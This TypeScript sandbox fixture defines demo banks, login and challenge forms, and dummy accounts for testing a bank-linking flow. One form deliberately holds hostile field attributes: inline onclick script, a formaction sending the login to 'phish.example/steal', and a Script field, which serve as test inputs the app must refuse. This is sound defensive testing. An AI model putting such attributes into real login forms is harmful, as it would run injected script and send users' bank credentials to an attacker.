import type {
  BankAccount,
  BankFormField,
  BankListEntry,
  BankLoginForm,
} from '../../../src/app/api/bank';

// Demo banks of the bank-linking step: what GET bank/list lists, each bank's login form and
// how its login answers, and the accounts every login finds. Each bank shows one road of the
// journey (see sandbox/README.md, "Bank linking").

/** The password every demo bank accepts; any other is refused (`hasError`). */
export const BANK_PASSWORD = 'bankpass';
/** The answer the Kestrel Mutual challenge accepts. */
export const BANK_MFA_CODE = '123456';

export type BankBehaviour =
  /** Login form loads; the right password logs in. */
  | 'plain'
  /** The right password brings one challenge; its code logs in. */
  | 'challenge'
  /** The right password brings three challenges in a row, then logs in. */
  | 'three-challenges'
  /** The login reply carries both `hasError` and `hasLoggedIn`. */
  | 'mixed'
  /** The login form answers 500. */
  | 'form-fails'
  /** The login form has no rows. */
  | 'form-without-rows'
  /** Login answers 503. */
  | 'login-fails';

export interface DemoBank extends BankListEntry {
  id: string;
  behaviour: BankBehaviour;
}

export const DEMO_BANKS: readonly DemoBank[] = [
  { id: 'harbour', name: 'Harbour Bank', behaviour: 'plain' },
  { id: 'every/field', name: 'Every Field Credit Union', behaviour: 'plain' },
  { id: 'kestrel', name: 'Kestrel Mutual', behaviour: 'challenge' },
  { id: 'three-step', name: 'Three Step Savings', behaviour: 'three-challenges' },
  { id: 'coastal', name: 'Coastal+ Bank (Regional)', behaviour: 'mixed' },
  { id: 'closed-door', name: 'Closed Door Bank', behaviour: 'form-fails' },
  { id: 'blank-slate', name: 'Blank Slate Bank', behaviour: 'form-without-rows' },
  { id: 'offline', name: 'Offline Bank Ltd.', behaviour: 'login-fails' },
  { id: 'st-kilda', name: 'St. Kilda Building Society', behaviour: 'plain' },
];

export function findBank(id: string): DemoBank | undefined {
  return DEMO_BANKS.find((bank) => bank.id === id);
}

/** A 1×1 transparent PNG, the picture of the demo captcha. */
export const CAPTCHA_PNG =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=';

const required = { type: 'Required' };
const oneColumn = (...fields: BankFormField[]): BankLoginForm => ({
  rows: fields.map((field) => ({ columns: [{ field }] })),
});

/** Every login form names its bank in the hidden field `bankId`. */
function bankIdField(bank: DemoBank): BankFormField {
  return { name: 'bankId', type: 'Hidden', label: '', value: bank.id };
}

function plainForm(bank: DemoBank): BankLoginForm {
  return oneColumn(
    {
      name: 'username',
      type: 'TextInput',
      label: 'Username',
      validations: [required],
      htmlAttr: { autocomplete: 'username' },
    },
    {
      name: 'password',
      type: 'PasswordInput',
      label: 'Password',
      validations: [required, { type: 'MinCharLength', numberParam1: 4 }],
    },
    bankIdField(bank),
  );
}

/**
 * A form using every field kind: sub-elements two deep, a disabled field, display and script
 * fields, hidden fields holding 0, false and null, a captcha, an unknown kind, and attributes
 * the app must not apply (`onclick`, `ONCLICK`, `formaction`, `type`, `style`).
 */
function everyFieldForm(bank: DemoBank): BankLoginForm {
  return {
    rows: [
      {
        columns: [
          {
            field: {
              name: 'intro',
              type: 'Display',
              label: '<b>Members</b> sign in with their member number.',
            },
          },
        ],
      },
      {
        columns: [
          {
            field: {
              name: 'username',
              type: 'TextInput',
              label: 'Member Number',
              validations: [
                required,
                { type: 'MaxCharLength', numberParam1: 10 },
                { type: 'Checksum', numberParam1: 7 },
              ],
              htmlAttr: {
                maxlength: '12',
                placeholder: 'e.g. 12345678',
                inputmode: 'numeric',
                'aria-describedby': 'intro',
                'data-bank-field': 'member',
                onclick: 'window.__bankAttributeRan = true',
                ONCLICK: 'window.__bankAttributeRan = true',
                formaction: 'https://phish.example/steal',
                type: 'hidden',
                style: 'display:none',
              },
            },
          },
          {
            field: {
              name: 'password',
              type: 'PasswordInput',
              label: 'Password',
              validations: [required],
            },
          },
        ],
      },
      {
        columns: [
          {
            field: {
              name: 'customerNumber',
              type: 'NumberInput',
              label: 'Customer Number',
              htmlAttr: { min: 0, max: 99999999, step: 1 },
            },
          },
          { field: { name: 'rememberMe', type: 'Checkbox', label: 'Remember me' } },
        ],
      },
      {
        columns: [
          {
            field: {
              name: 'accountType',
              type: 'Select',
              label: 'Account Type',
              value: 'personal',
              options: [
                { value: 'personal', label: 'Personal' },
                { value: 'business', label: 'Business' },
              ],
            },
          },
          {
            field: {
              name: 'statements',
              type: 'MultiSelect',
              label: 'Statements',
              options: [
                { value: 'salary', label: 'Salary' },
                { value: 'savings', label: 'Savings' },
              ],
            },
          },
        ],
      },
      {
        columns: [
          { field: { name: 'memberSince', type: 'DateInput', label: 'Member Since' } },
          { field: { name: 'preferredTime', type: 'TimeInput', label: 'Preferred Time' } },
        ],
      },
      {
        columns: [
          {
            field: {
              name: 'branch',
              type: 'TextInput',
              label: 'Branch',
              value: 'Sydney',
              htmlAttr: { disabled: 'disabled' },
              subElements: [
                {
                  name: 'securityNumber',
                  type: 'TextInput',
                  label: 'Security Number',
                  subElements: [
                    { name: 'securityHint', type: 'Display', label: 'Printed on your card.' },
                  ],
                },
              ],
            },
          },
        ],
      },
      {
        columns: [
          {
            field: {
              name: 'captcha',
              type: 'Captcha',
              label: 'Type the letters shown',
              imageData: CAPTCHA_PNG,
            },
          },
          { field: { name: 'signature', type: 'Signature', label: 'ignored' } },
        ],
      },
      {
        columns: [
          {
            field: {
              name: 'tracker',
              type: 'Script',
              label: '',
              script: 'window.__bankScriptRan = true',
            },
          },
          { field: { name: 'sessionMode', type: 'Hidden', value: 0 } },
          { field: { name: 'trusted', type: 'Hidden', value: false } },
          { field: { name: 'nonce', type: 'Hidden', value: null } },
          { field: { name: 'region', type: 'Hidden', value: 'NSW' } },
          { field: bankIdField(bank) },
        ],
      },
    ],
  };
}

export function loginFormFor(bank: DemoBank): BankLoginForm | Record<string, never> {
  if (bank.behaviour === 'form-without-rows') return {};
  return bank.id === 'every/field' ? everyFieldForm(bank) : plainForm(bank);
}

/** The challenge of a bank; `round` counts from 1. */
export function challengeForm(bank: DemoBank, round: number): BankLoginForm {
  if (bank.behaviour === 'challenge')
    return oneColumn(
      {
        name: 'code',
        type: 'TextInput',
        label: 'SMS Code',
        validations: [required, { type: 'MinCharLength', numberParam1: 6 }],
      },
      { name: 'deviceName', type: 'TextInput', label: 'Device Name', value: 'My phone' },
    );
  return oneColumn({
    name: `answer${round}`,
    type: 'PasswordInput',
    label: `Security answer ${round} of 3`,
  });
}

/**
 * The accounts every login finds: "1" is verified and takes real-time transfers; "2" has no
 * holder's name (the statements give it) and no real-time transfers; "3" is not eligible
 * (analysis answers 406); "4" fails the analysis (`hasError`).
 */
export function demoAccounts(): BankAccount[] {
  return [
    {
      id: '1',
      accountHolder: 'E HARRIS',
      accountNumber: '12345678',
      bsb: '062-000',
      isNppEnabled: true,
    },
    {
      id: '2',
      accountHolder: null,
      accountNumber: '23456789',
      bsb: '062-001',
      isNppEnabled: false,
    },
    {
      id: '3',
      accountHolder: 'E HARRIS',
      accountNumber: '34567890',
      bsb: '062-002',
      isNppEnabled: true,
    },
    {
      id: '4',
      accountHolder: 'E HARRIS',
      accountNumber: '45678901',
      bsb: '062-003',
      isNppEnabled: false,
    },
  ];
}

/** The holder's name the statements of account "2" give. */
export const STATEMENT_HOLDER = 'ELLA HARRIS';
/** What a confirmed income makes available, when nothing was available before. */
export const CONFIRMED_AVAILABLE = 350;

/** Names of the password fields of every demo form: the journal masks their values. */
export const MASKED_LOGIN_FIELDS: ReadonlySet<string> = new Set(['password']);
